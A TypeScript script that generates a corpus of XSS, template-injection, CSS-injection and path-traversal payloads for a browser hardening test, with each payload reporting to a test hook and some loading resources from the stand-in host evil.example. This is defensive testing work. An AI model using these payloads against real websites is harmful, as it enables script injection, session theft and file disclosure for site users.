/**
 * Writes payloads.json, the hostile corpus of hostile.spec.ts: `npx tsx e2e/hardening/make-payloads.ts`.
 * Every payload that could run reports through `top.__pwned('<id>')` (or a dialog), so a run
 * names the payload that got through. `ID` below is replaced by the payload's own id.
 */
import { writeFileSync } from 'node:fs';
import { resolve } from 'node:path';

/**
 * Uses single quotes and no spaces, so the call fits both an unquoted and a double-quoted
 * attribute. The capital letters ID are swapped for the payload's id in the last step, so new
 * payload text must not contain them in any other sense.
 */
const RUN = "top.__pwned('ID')";
/**
 * For script nested in a double-quoted srcdoc: the browser decodes the references while reading
 * the attribute, so the inner document sees real quotes.
 */
const RUN_Q = 'top.__pwned(&quot;ID&quot;)';
/**
 * Has no scheme, so the browser takes the page's own. A request to it leaves the server's origin,
 * which hostile.spec.ts records as a leak and aborts.
 */
const EVIL = '//evil.example';

/**
 * Several entries start by closing what they may land in, such as a quoted attribute, a title or a
 * textarea. The one with a script tag split by another becomes whole again if a filter removes the
 * inner tags just once.
 */
const scripts = [
  `<script>${RUN}</script>`,
  `<ScRiPt>${RUN}</sCrIpT>`,
  `<script src="data:text/javascript,${RUN}"></script>`,
  `<script src="${EVIL}/x.js"></script>`,
  `<script>/*</script><script>*/${RUN}</script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `"><script>${RUN}</script>`,
  `'><script>${RUN}</script>`,
  `</title><script>${RUN}</script>`,
  `</textarea><script>${RUN}</script>`,
  `<script type="module">${RUN}</script>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><script href="data:,${RUN}"></script></svg>`,
  `<script>alert('ID')</script>`,
  `<iframe srcdoc="<script>${RUN_Q}</script>"></iframe>`,
];

// Tags that fire their handlers on their own (or on the player's first move over them).
const tags = [
  'img src=x',
  'image src=x',
  'svg',
  'body',
  'div',
  'a href=#',
  'iframe src=about:blank',
  'input autofocus',
  'details open',
  'video src=x',
  'audio src=x',
  'marquee',
  'select autofocus',
  'textarea autofocus',
  'button autofocus',
  'object data=x',
  'embed src=x',
  'style',
  'math',
  'span tabindex=1 autofocus',
  'table background=x',
  'form',
];
/**
 * The position of a handler picks its letter case and quoting in the events below, so moving an
 * entry changes the payloads made from it.
 */
const handlers = [
  'onerror',
  'onload',
  'onclick',
  'onmouseover',
  'onfocus',
  'ontoggle',
  'onanimationstart',
  'onpointerenter',
  'onbegin',
  'onstart',
];
/**
 * Crosses each tag with each handler: 22 tags by 10 handlers give 220 payloads. The index is ten
 * times the tag's position plus the handler's, so event-13 is the second tag, image, with
 * onmouseover.
 */
const events = tags.flatMap((tag) =>
  handlers.map((on, i) => {
    const name = tag.split(' ')[0];
    // Quoting cycles by three (none, double, single) while case alternates by two, so the first
    // six handlers of a tag already show all six combinations. Index 3, for example, is unquoted
    // and upper case.
    const value = [`${RUN}`, `"${RUN}"`, `'${RUN}'`][i % 3];
    return `<${tag} ${i % 2 ? on.toUpperCase() : on}=${value}>${name === 'img' ? '' : 'x'}</${name}>`;
  }),
);

/**
 * The browser drops leading blanks and inner tabs from an address, and decodes character
 * references when it reads the attribute, so these spellings reach the same scheme while a plain
 * text comparison misses it. Order matters: the pairing below selects by index.
 */
const schemes = [
  `javascript:${RUN}`,
  `JaVaScRiPt:${RUN}`,
  ` \tjavascript:${RUN}`,
  `java\tscript:${RUN}`,
  `java&#x09;script:${RUN}`,
  `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}`,
  `&#x6A;avascript&colon;${RUN}`,
  `javascript&#58;${RUN}`,
  `data:text/html,<script>${RUN}</script>`,
  `data:text/html;base64,PHNjcmlwdD50b3AuX19wd25lZCgnSUQnKTwvc2NyaXB0Pg==`,
  `DATA:image/svg+xml,<svg onload="${RUN}">`,
  `vbscript:msgbox("ID")`,
  `VBScript:msgbox("ID")`,
];
/**
 * The first three holders take the full list of schemes, so a holder that needs full coverage
 * belongs among them.
 */
const urlHolders = [
  (u: string) => `<a href="${u}">x</a>`,
  (u: string) => `<img src="${u}">`,
  (u: string) => `<iframe src="${u}"></iframe>`,
  (u: string) => `<form action="${u}"><button>x</button></form>`,
  (u: string) => `<form><button formaction="${u}">x</button></form>`,
  (u: string) => `<img srcset="${u} 1x">`,
  (u: string) => `<svg><a xlink:href="${u}"><text x="9" y="9">x</text></a></svg>`,
  (u: string) => `<object data="${u}"></object>`,
  (u: string) => `<embed src="${u}">`,
  (u: string) => `<math href="${u}">x</math>`,
  (u: string) => `<base href="${u}">`,
  (u: string) => `<meta http-equiv="refresh" content="0;url=${u}">`,
];
/**
 * Later holders take every other scheme, alternating by parity, which keeps the corpus small while
 * neighbouring holders cover both halves. With 13 schemes, the first three give 39 payloads, and
 * the other nine give 6 or 7 each, 58 together, so 97 in all.
 */
const urls = urlHolders.flatMap((hold, h) =>
  schemes.filter((_, s) => (s + h) % 2 === 0 || h < 3).map(hold),
);

/**
 * Markup that changes meaning between one parse and the next: escaped once or twice, broken by NUL
 * characters, left unclosed, or moved by the parser out of the element it was written in.
 * Single-backslash escapes are resolved here, so the payload holds the real character; doubled
 * backslashes stay as literal text.
 */
const mutations = [
  `&lt;script&gt;${RUN}&lt;/script&gt;`,
  `&lt;img src=x onerror=${RUN}&gt;`,
  `&amp;lt;img src=x onerror=${RUN}&amp;gt;`,
  `<scr\u0000ipt>${RUN}</scr\u0000ipt>`,
  `<img src=x o\u0000nerror=${RUN}>`,
  `<a href="java\u0000script:${RUN}">x</a>`,
  `<IMG SRC=x ONERROR=${RUN}>`,
  `<img/src=x/onerror=${RUN}>`,
  `<img src=x onerror\n=${RUN}>`,
  `<img """><script>${RUN}</script>">`,
  `<a href="</a><img src=x onerror=${RUN}>">x</a>`,
  `<!--<img src="--><img src=x onerror=${RUN}>">`,
  `<![CDATA[<img src=x onerror=${RUN}>]]>`,
  `<svg><style><img src=x onerror=${RUN}></style></svg>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
  `<template><img src=x onerror=${RUN}></template>`,
  `<template><script>${RUN}</script></template>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${RUN} src=1>">`,
  `<svg><foreignObject><img src=x onerror=${RUN}></foreignObject></svg>`,
  `<svg><animate onbegin=${RUN} attributeName=x dur=1s>`,
  `<svg><set attributeName=onmouseover to=${RUN}>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${RUN}'/></svg>#x"/></svg>`,
  `<xmp><img src=x onerror=${RUN}></xmp>`,
  `<plaintext><img src=x onerror=${RUN}>`,
  `<noembed><img src=x onerror=${RUN}></noembed>`,
  `<title><img src=x onerror=${RUN}></title>`,
  `<textarea><img src=x onerror=${RUN}></textarea>`,
  `<select><option><img src=x onerror=${RUN}></option></select>`,
  `<table><td><img src=x onerror=${RUN}></table>`,
  `<p><div><img src=x onerror=${RUN}></p>`,
  `<b><i><u><img src=x onerror=${RUN}></b></i>`,
  `<img src=x onerror=${RUN}`,
  `<img src="x" onerror="${RUN}"`,
  `<img src=x alt="\`" onerror=${RUN}>`,
  `<div id="x" class="</div><img src=x onerror=${RUN}>">`,
  `<a href=javascript&colon;${RUN}>x</a>`,
  `<a href="jav&#x0A;ascript:${RUN}">x</a>`,
  `<a href="\u0001javascript:${RUN}">x</a>`,
  `<a href="javascript\u003a${RUN}">x</a>`,
  `\u003cimg src=x onerror=${RUN}\u003e`,
  `%3Cimg%20src%3Dx%20onerror%3D${RUN}%3E`,
  `\\x3cimg src=x onerror=${RUN}\\x3e`,
  `<isindex type=image src=1 onerror=${RUN}>`,
  `<input type=image src=x onerror=${RUN}>`,
  `<keygen autofocus onfocus=${RUN}>`,
  `<frameset onload=${RUN}>`,
  `<link rel=import href="data:text/html,<script>${RUN}</script>">`,
  `<a id=x tabindex=1 onfocusin=${RUN}></a>`,
  `<x contenteditable onblur=${RUN}>x</x>`,
  `<custom-tag onclick=${RUN}>x</custom-tag>`,
  `<dialog open onclose=${RUN}>x</dialog>`,
  `<div popover id=p onbeforetoggle=${RUN}>x</div>`,
];

/**
 * Expressions for template engines, which do harm only if something evaluates the text. The
 * entries starting with a dollar sign are joined from plain strings, as a template literal would
 * interpolate them here. In the last entry the expression reports 1 and the image reports the
 * payload's id, which tells the two halves apart.
 */
const templates = [
  `{{constructor.constructor('${RUN}')()}}`,
  `{{constructor.constructor("alert('ID')")()}}`,
  `{{$on.constructor('${RUN}')()}}`,
  `{{'a'.constructor.prototype.charAt=[].join;$eval('x=1} } };${RUN}//');}}`,
  `{{toString.constructor.prototype.toString=toString.constructor.prototype.call;["a","${RUN}"].sort(toString.constructor);}}`,
  `{{ 7*7 }}`,
  `{{ this }}`,
  `{{ window }}`,
  '${' + RUN + '}',
  '`${' + RUN + '}`',
  `<%= ${RUN} %>`,
  `#{${RUN}}`,
  `[[${RUN}]]`,
  `{{#with "s" as |string|}}{{string.constructor}}{{/with}}`,
  `<div ng-app ng-csp><input autofocus ng-focus="$event.view.top.__pwned('ID')"></div>`,
  `<div v-html="'<img src=x onerror=${RUN}>'"></div>`,
  `<div [innerHTML]="'<img src=x onerror=${RUN}>'"></div>`,
  `<div (click)="${RUN}">x</div>`,
  `<ng-template><img src=x onerror=${RUN}></ng-template>`,
  `{{constructor.constructor('top.__pwned(1)')()}}<img src=x onerror=${RUN}>`,
];

/**
 * Entries naming the foreign host show up as leaked requests, not as executions. Those beginning
 * with x and a double quote leave their last quote open, so the attribute they land in closes it.
 */
const styles = [
  `<div style="background:url(javascript:${RUN})">x</div>`,
  `<div style="background-image:url('javascript:${RUN}')">x</div>`,
  `<div style="width:expression(${RUN})">x</div>`,
  `<div style="behavior:url(${EVIL}/x.htc)">x</div>`,
  `<div style="-moz-binding:url(${EVIL}/x.xml#x)">x</div>`,
  `<div style="background:url(${EVIL}/x.png)">x</div>`,
  `<div style="background:url(&quot;${EVIL}/x.png&quot;)">x</div>`,
  `<div style="list-style:url(https://evil.example/x.png)">x</div>`,
  `<span style="animation-name:x" onanimationstart=${RUN}>x</span>`,
  `<style>@import '${EVIL}/x.css';</style>`,
  `<style>*{background:url(javascript:${RUN})}</style>`,
  `<style>@keyframes x{}</style><div style="animation-name:x" onanimationend=${RUN}>x</div>`,
  `<link rel=stylesheet href="${EVIL}/x.css">`,
  `<div style="position:fixed;inset:0;z-index:99999;background:red">x</div>`,
  `<div style="font-family:'</style><img src=x onerror=${RUN}>'">x</div>`,
  `x" style="background:url(javascript:${RUN})`,
  `x' onmouseover='${RUN}`,
  `x" onmouseover="${RUN}`,
  `x" autofocus onfocus="${RUN}`,
  `javascript:${RUN}`,
];

/**
 * Values for fields that become part of a picture's address: climbing paths, plain, encoded and
 * doubly encoded, and other hosts. Browsers read a backslash as a slash in web addresses, so the
 * backslash forms can also name a host.
 */
const pictures = [
  '../../x',
  '../../../host/trav1',
  '..\\..\\x',
  `${EVIL}/x`,
  'https://evil.example/x.png',
  'http://evil.example/x.png',
  '%2e%2e/%2e%2e/x',
  '%2E%2E%2F%2E%2E%2Fx',
  '..%2f..%2fx',
  '..%252f..%252fx',
  '/\\evil.example/x',
  '\\\\evil.example\\x',
  '\t//evil.example/x',
  '.../.../x',
  'x/../../../api/admin',
  'x?y=../..#z',
  `javascript:${RUN}`,
  `data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${RUN}'/>`,
  'data:image/png;base64,iVBORw0KGgo=',
  'x" onerror="' + RUN,
  "x' onerror='" + RUN,
  'x onerror=' + RUN,
  'x.png\u0000.js',
  'x.png#"><img src=x onerror=' + RUN + '>',
  'C:\\Windows\\win.ini',
  'file:///etc/passwd',
  '~/x',
  '',
  ' ',
  '.',
];

/**
 * The keys become the id prefixes, and their order is the order of the file, in which
 * hostile.spec.ts deals the payloads out.
 */
const groups: Record<string, string[]> = {
  script: scripts,
  event: events,
  url: urls,
  mutation: mutations,
  template: templates,
  style: styles,
  picture: pictures,
};

const payloads = Object.entries(groups).flatMap(([group, texts]) =>
  texts.map((text, i) => {
    // Numbering restarts in each group, so inserting an entry shifts the later ids of its own
    // group only. For example, url-39 is the first form action payload, carrying the second
    // scheme.
    const id = `${group}-${i}`;
    // Replaces each occurrence, as a payload may hold the call more than once. The match is
    // case-sensitive, so lower-case id attributes stay as they are.
    return { id, text: text.replaceAll('ID', id) };
  }),
);

// Puts one payload on each line: JSON escaping turns line breaks and NUL characters inside a text
// into escapes. The spec reads this file, not the lists above, so an edit here takes effect only
// after the script runs again.
writeFileSync(
  resolve(__dirname, 'payloads.json'),
  '[\n' + payloads.map((p) => '  ' + JSON.stringify(p)).join(',\n') + '\n]\n',
);
console.log(`${payloads.length} payloads`);
